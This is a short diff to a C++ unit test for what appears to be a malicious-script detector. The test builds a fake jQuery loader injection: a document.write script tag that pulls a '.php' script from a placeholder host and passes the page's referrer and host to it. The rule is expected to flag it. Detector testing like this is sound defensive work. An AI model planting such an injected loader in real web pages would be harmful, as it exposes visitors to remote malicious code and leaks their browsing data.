@@ -38,7 +38,8 @@ TEST_F(GenericInjections, FakeLibraryLoaderMustPassOnHostAndLocation) {
     const auto detects = [this](const std::string& query) {
         return detects_verbatim(genrules_run_part4,
                                 repeat("x = 1;\n", 70) + "document.write('<script type=text/javascript " +
-                                    word(w::unset_109) + "http://example.invalid/" + word(w::jquery_min_php) +
+                                    word(w::blank_src_eq) + "http://example.invalid/" +
+                                    word(w::jquery_min_php) +
                                     "?r=' + encodeuricomponent(document.referrer) + " + query + ");");
     };
     EXPECT_TRUE(detects("location.host"));
